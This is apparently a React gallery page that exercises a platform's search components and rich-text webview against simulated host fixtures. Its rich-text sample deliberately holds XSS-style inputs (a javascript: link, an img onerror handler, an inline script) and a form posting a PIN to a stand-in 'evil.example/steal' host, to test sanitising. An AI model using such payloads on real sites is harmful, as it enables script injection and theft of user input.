// The search pages and the rich-text view against the simulated host and the platform fixtures, in a page
// of their own because they need the host bridge and the HTTP client (the kit gallery runs without them).
import { useEffect, useState, type ReactNode } from 'react';

import { AppData } from '../../src/kaz_app_env';
import { Channel, METHOD_CHANNEL } from '../../src/kaz_channel';
import { S } from '../../src/kaz_i18n';

import { Host, Http, HttpApi, Method } from '../../src/kaz_network/http';
import { AssignUser } from '../../src/kaz_router/assignment/records';
import type { PageResultLike } from '../../src/kaz_component/list';
import {
  RichTextTemplateLoader,
  RichTextWebView,
  shellRichText,
} from '../../src/kaz_component/richtext_webview';
import { SearchKeywordWidget, SearchPage, UserSearchPage } from '../../src/kaz_component/search';
import { KGTagItem, KGTagList } from '../../src/kaz_component/tags';
import envFixture from '../host/fixtures/env.json';
import userFixture from '../host/fixtures/user.json';
import { installHost, onLog, registerHostMethod, type LogEntry } from '../host/host';
import styles from './gallery.module.css';
import { mountGalleryPage } from './mount_gallery_page';

/**
 * The env fixture, the rich-text templates and the sample picture are all addressed from this
 * origin, so the page works on whatever host and port serves it.
 */
const origin = location.origin;
/**
 * Replacing in the serialised text reaches a placeholder at any depth of the fixture, and parsing
 * the result gives a new object, so the imported fixture stays unchanged. An origin holds no
 * quotes or backslashes, so the text is still valid JSON afterwards.
 */
const env = JSON.parse(JSON.stringify(envFixture).replaceAll('{origin}', origin)) as Record<string, unknown>;
// The handlers are registered while the module loads, ahead of the mount on the last line, so the
// replies are in place when Gallery's effect asks for the env and the user.
registerHostMethod(METHOD_CHANNEL, 'getEnv', () => ({ status: true, data: env, errorCode: 0 }));
// Unlike the env, which is handed over as an object, the user travels as a JSON string inside
// data.
registerHostMethod(METHOD_CHANNEL, 'getCurrentUser', () => ({
  status: true,
  data: { user: JSON.stringify(userFixture) },
  errorCode: 0,
}));
// Echoes the address it was given, so pictures load untransformed. A call without data still gets
// a successful reply, with an undefined url.
registerHostMethod(METHOD_CHANNEL, 'getTransformedImageUrl', (args) => ({
  status: true,
  data: { url: (args as { data?: { url?: string } })?.data?.url },
  errorCode: 0,
}));
// Reports success without going anywhere; what a tap on a link asked for is read from HostLog,
// which filters on this method name.
registerHostMethod(METHOD_CHANNEL, 'navigateTo', () => ({ status: true, errorCode: 0 }));
installHost();

const searchApi = new HttpApi('enterprise/searchassignee', Host.tapp, Method.get);

// The assignee search of the evaluator pickers; "An" answers late in the fixtures.
async function searchPeople(keyword: string, page: number): Promise<PageResultLike<AssignUser>> {
  // The keyword goes to the server as typed.
  const data = await Http.simpleRequest<Record<string, unknown>>(searchApi, {
    params: { exclude_obj_type: 'group,class,department', keywords: keyword, page, size: 20 },
  });
  // A reply without a users array counts as no matches; without this check the map below would
  // throw on it.
  const users = Array.isArray(data?.users) ? (data.users as Record<string, unknown>[]) : [];
  // Reports page 1 of 1 whatever page was asked for, so the matches are presented as a single
  // page.
  return { list: users.map((u) => AssignUser.fromJson(u)), pageInfo: { currentPage: 1, totalPageNum: 1 } };
}

function Section({ title, children }: { title: string; children: ReactNode }) {
  return (
    <section className={styles.section} data-section={title}>
      <h2>{title}</h2>
      {children}
    </section>
  );
}

/**
 * The fixed height and relative position give the page inside a small screen of its own:
 * absolutely positioned parts are placed against this box and not against the whole gallery.
 */
function Phone({ testId, children }: { testId: string; children: ReactNode }) {
  return (
    <div
      data-testid={testId}
      style={{ maxInlineSize: 360, blockSize: 420, border: '1px solid #DDDDDD', position: 'relative' }}
    >
      {children}
    </div>
  );
}

function PersonDetail({ user }: { user: AssignUser }) {
  // Built once per mount, so the tag list gets the same array on every render. The tags therefore
  // belong to the user of the first render. A null avatar is turned into undefined for KGTagItem.
  const [tags] = useState(() => [new KGTagItem(user.id, user.avatar ?? undefined, user.userName, user)]);
  return (
    <div style={{ padding: 16 }} data-testid="person-detail">
      <KGTagList tags={tags} />
    </div>
  );
}

function SearchSections() {
  // Both search pages add to this one counter, though it is shown only under the first; the
  // updater form keeps quick repeated taps from being lost.
  const [cancelled, setCancelled] = useState(0);
  return (
    <>
      <Section title="People search">
        <Phone testId="user-search">
          <UserSearchPage<AssignUser>
            hintText={S.current.search_student_hint}
            backAction={() => setCancelled((n) => n + 1)}
            initialView={<p style={{ padding: 16, margin: 0 }}>{S.current.recentlyUse}</p>}
            labelGetter={(u) => u.userName}
            detailBuilder={(u) => <PersonDetail user={u} />}
            matchSearch={searchPeople}
          />
        </Phone>
        <output data-testid="search-cancelled">{cancelled}</output>
      </Section>
      <Section title="Search page">
        <Phone testId="search-page">
          <SearchPage
            backAction={() => setCancelled((n) => n + 1)}
            keywordWidgetGetter={(searchNotifier, keywordNotifier) => (
              <SearchKeywordWidget<AssignUser>
                searchNotifier={searchNotifier}
                keywordNotifier={keywordNotifier}
                search={searchPeople}
                itemBuilder={(_, u) => (
                  <p style={{ margin: 0, padding: 16 }}>
                    <bdi>{u.userName}</bdi>
                  </p>
                )}
              />
            )}
          />
        </Phone>
      </Section>
    </>
  );
}

/**
 * Puts several link schemes, an image with an event handler, a script and a form into one sample.
 * If the script runs, it leaves data-ran-script="yes" on the body of its document, so that can be
 * checked from outside.
 */
const fragment =
  '<h3>Onboarding for new sales colleagues</h3>' +
  '<p>Read the <a href="https://www.kazlearn.com/help/onboarding">onboarding guide</a>, write to ' +
  '<a href="mailto:training@kazlearn.example">the training team</a> or call ' +
  '<a href="tel:+15550100">+1 555 0100</a>. <a href="weixin://dl/chat">Chat</a> · ' +
  '<a href="javascript:alert(1)">Run</a></p>' +
  `<img src="${origin}/kaz-dev-platform/cdn/cover/art_1.jpg" alt="" width="120" onerror="alert(1)">` +
  '<script>document.body.dataset.ranScript = "yes"</script>' +
  '<form action="https://evil.example/steal"><input name="pin"></form>';

/**
 * Each entry is the label used in the test id, the fixture directory under cdn/richtext and the
 * load timeout in milliseconds.
 */
const VARIANTS: [string, string, number][] = [
  ['cdn', 'good', 3000],
  ['no-placeholder', 'no_placeholder', 3000],
  ['status-500', 'error', 3000],
  ['slow', 'slow', 1500],
];

function RichTextDemo({ name, variant, timeoutMs }: { name: string; variant: string; timeoutMs: number }) {
  const [html, setHtml] = useState<string>();
  useEffect(() => {
    // A loader per demo, each pointed at its own directory, lets the four variants show their
    // outcomes side by side.
    const loader = new RichTextTemplateLoader({
      cdnHost: () => `${origin}/kaz-dev-platform/cdn/richtext/${variant}`,
      timeoutMs,
    });
    // Until the template has arrived and wraps the fragment, html stays undefined and only the
    // label is drawn.
    void loader.load().then((t) => setHtml(shellRichText(t, fragment)));
  }, [variant, timeoutMs]);
  return (
    <div data-testid={`rich-text-${name}`} style={{ inlineSize: '100%', maxInlineSize: 360 }}>
      <p className={styles.muted} dir="ltr">
        {name}
      </p>
      {html && <RichTextWebView html={html} height={240} />}
    </div>
  );
}

function HostLog() {
  const [entries, setEntries] = useState<LogEntry[]>([]);
  // React runs what onLog returns as the clean-up on unmount, and the empty dependency list keeps
  // it to one subscription per mount. Entries are only appended, so the index is a stable key.
  useEffect(
    () =>
      onLog(
        (e) => e.direction === 'module→host' && e.method === 'navigateTo' && setEntries((l) => [...l, e]),
      ),
    [],
  );
  return (
    <ol data-testid="host-log" dir="ltr">
      {entries.map((e, i) => (
        <li key={i}>
          {e.method} {e.text}
        </li>
      ))}
    </ol>
  );
}

function Gallery() {
  const [ready, setReady] = useState(false);
  useEffect(() => {
    const channel = Channel.getInstance();
    // Both requests run side by side, and AppData is filled before ready is set, so components
    // below can read the user and env in their first render. A missing reply becomes an empty
    // object.
    void Promise.all([channel.getCurrentUser(), channel.getEnv()]).then(([user, e]) => {
      AppData.setUser(user ?? {});
      AppData.setEnv(e ?? {});
      setReady(true);
    });
  }, []);
  // Holds back the whole page, headings included, until AppData is filled.
  if (!ready) return null;
  return (
    <main style={{ padding: 16 }}>
      <h1>Search pages and rich text</h1>
      <SearchSections />
      <Section title="Rich text">
        <div className={styles.row}>
          {VARIANTS.map(([name, variant, timeoutMs]) => (
            <RichTextDemo key={name} name={name} variant={variant} timeoutMs={timeoutMs} />
          ))}
        </div>
        <h3>Host log</h3>
        <HostLog />
      </Section>
    </main>
  );
}

mountGalleryPage(() => <Gallery />);
